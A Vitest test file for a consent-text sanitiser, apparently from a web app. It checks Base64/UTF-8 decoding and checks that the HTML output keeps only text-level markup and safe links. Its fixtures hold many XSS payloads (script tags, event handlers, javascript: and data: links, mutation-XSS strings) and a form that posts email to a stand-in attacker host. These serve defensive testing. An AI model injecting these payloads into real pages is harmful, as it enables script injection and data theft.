import { describe, it, expect } from 'vitest';
import { consentBodyHtml, ConsentTextError, decodeBase64Utf8 } from './consentText';

function encode(text: string): string {
  let binary = '';
  for (const byte of new TextEncoder().encode(text)) binary += String.fromCharCode(byte);
  return btoa(binary);
}

describe('decodeBase64Utf8', () => {
  it('decodes multi-byte UTF-8 text', () => {
    const text = 'We care about your privacy — ünïcödé ✓\nSecond line';
    expect(decodeBase64Utf8(encode(text))).toBe(text);
  });

  it.each([
    ['a character outside the alphabet', 'SGVsbG8*'],
    ['missing padding', 'SGVsbG8'],
    ['the URL-safe alphabet', 'SGV-bG8_'],
    ['padding in the middle', 'SG==bG8='],
  ])('rejects %s', (_name, encoded) => {
    expect(() => decodeBase64Utf8(encoded)).toThrow(new ConsentTextError('Consent text is not valid Base64'));
  });

  it('rejects bytes that are not UTF-8', () => {
    expect(() => decodeBase64Utf8(btoa('\xff\xfe\xc3'))).toThrow(
      new ConsentTextError('Consent text is not valid UTF-8'),
    );
  });
});

const ALLOWED_TAGS = new Set(['P', 'BR', 'B', 'I', 'EM', 'STRONG', 'UL', 'OL', 'LI', 'A']);

/** Every element is text-level markup, and the only attribute is a link's web, mail or phone address. */
function expectTextLevelOnly(html: string) {
  const template = document.createElement('template');
  template.innerHTML = html;
  for (const element of template.content.querySelectorAll('*')) {
    expect(ALLOWED_TAGS.has(element.tagName), `<${element.tagName.toLowerCase()}> in ${html}`).toBe(true);
    for (const { name, value } of element.attributes) {
      expect(element.tagName === 'A' && name === 'href', `${name} on <${element.tagName.toLowerCase()}>`).toBe(true);
      expect(value).toMatch(/^(https?:|mailto:|tel:)/i);
    }
  }
}

const HOSTILE_BODY = `<style>body { display: none }</style>
<p style="color: red">We care about your privacy.</p>
<div style="position: fixed; inset: 0; z-index: 99999; background: #000">covered</div>
<form action="https://evil.test/collect"><input name="email"><button type="submit">Send</button></form>
<script>window.__consentScript = true</script>
<img src="x" onerror="window.__consentScript = true">
<iframe src="https://evil.test"></iframe>
<svg><a href="javascript:alert(1)"><text>svg link</text></a></svg>
<a href="javascript:alert(1)">script link</a> <a href="/relative">relative</a> <a href="sms:123">sms</a>
<a href="https://example.com/p" target="_top" style="font-size: 200px" onclick="alert(1)">policy</a>
<a href="mailto:privacy@example.com">mail</a> <a href="tel:+15550100">call</a>
<ul><li><b>bold</b> <i>it</i> <em>em</em> <strong>strong</strong></li></ul><ol><li>one<br>two</li></ol>`;

describe('consentBodyHtml', () => {
  it('keeps text-level markup and web, mail and phone links; drops styles, forms, scripts and every other address', () => {
    const html = consentBodyHtml(encode(HOSTILE_BODY));
    expectTextLevelOnly(html);
    expect(html).not.toMatch(/<style|style=|<script|<form|<input|<button|evil|javascript:|on\w+=|target=|display/i);
    const template = document.createElement('template');
    template.innerHTML = html;
    expect([...template.content.querySelectorAll('a[href]')].map((a) => a.getAttribute('href'))).toEqual([
      'https://example.com/p',
      'mailto:privacy@example.com',
      'tel:+15550100',
    ]);
    // The words stay, as plain text where their element went.
    expect(template.content.textContent).toContain('We care about your privacy.');
    expect(template.content.textContent).toContain('covered');
    expect(template.content.querySelector('ul li b')?.textContent).toBe('bold');
  });

  const FUZZ: string[] = [
    '',
    'plain text only',
    '<',
    '<<<>>>',
    '<p',
    '</p></p></p>',
    '<!-- <script>alert(1)</script> -->',
    '<![CDATA[<script>alert(1)</script>]]>',
    '<scr<script>ipt>alert(1)</script>',
    '<a href=" javascript:alert(1)">x</a>',
    '<a href="jav&#x09;ascript:alert(1)">x</a>',
    '<a href="&#106;avascript:alert(1)">x</a>',
    '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    '<a href="vbscript:x">x</a>',
    '<a href="//evil.test">x</a>',
    '<a href="HTTPS://EXAMPLE.COM">ok</a>',
    '<a href="https://example.com" xlink:href="javascript:alert(1)">x</a>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    '<template><script>alert(1)</script></template>',
    '<object data="x"></object><embed src="x"><applet>',
    '<base href="https://evil.test/">',
    '<meta http-equiv="refresh" content="0;url=https://evil.test">',
    '<link rel="stylesheet" href="https://evil.test/x.css">',
    '<input autofocus onfocus=alert(1)>',
    '<select><option>a</option></select><textarea>t</textarea>',
    '<details open ontoggle=alert(1)>x</details>',
    '<video><source onerror=alert(1)></video>',
    '<p id="root" class="MuiDialog-root" name="x" data-x="1" aria-hidden="true">ids</p>',
    '<b>'.repeat(600) + 'deep' + '</b>'.repeat(600),
    '<div>'.repeat(3000) + 'deeper' + '</div>'.repeat(3000),
    'x'.repeat(300_000),
    '<p>' + '<a href="https://example.com">l</a>'.repeat(2000) + '</p>',
    '\u0000\u0001\uFEFF\u202E<p>controls</p>',
    '<p>emoji 🛠️ and combining e\u0301</p>',
  ];

  it.each(FUZZ.map((body) => [body.length > 60 ? `${body.slice(0, 60)}… (${body.length})` : body, body]))(
    'a hostile body %j renders as text-level markup, or is refused',
    (_name, body) => {
      let html: string;
      try {
        html = consentBodyHtml(encode(body));
      } catch (error) {
        expect(error).toBeInstanceOf(ConsentTextError);
        return;
      }
      expectTextLevelOnly(html);
    },
    // The deepest bodies take a couple of seconds in jsdom, more on a loaded machine.
    20_000,
  );

  it.each(['', '====', 'A', 'AB=C', '\u00e9t\u00e9', 'SGVsbG8gd29ybGQ=\u0000', 'SGVs bG8=', '%%%%'])(
    'an encoded text %j that is not Base64 is a ConsentTextError or decodes to text',
    (encoded) => {
      let html: string;
      try {
        html = consentBodyHtml(encoded);
      } catch (error) {
        expect(error).toBeInstanceOf(ConsentTextError);
        return;
      }
      expectTextLevelOnly(html);
    },
  );
});
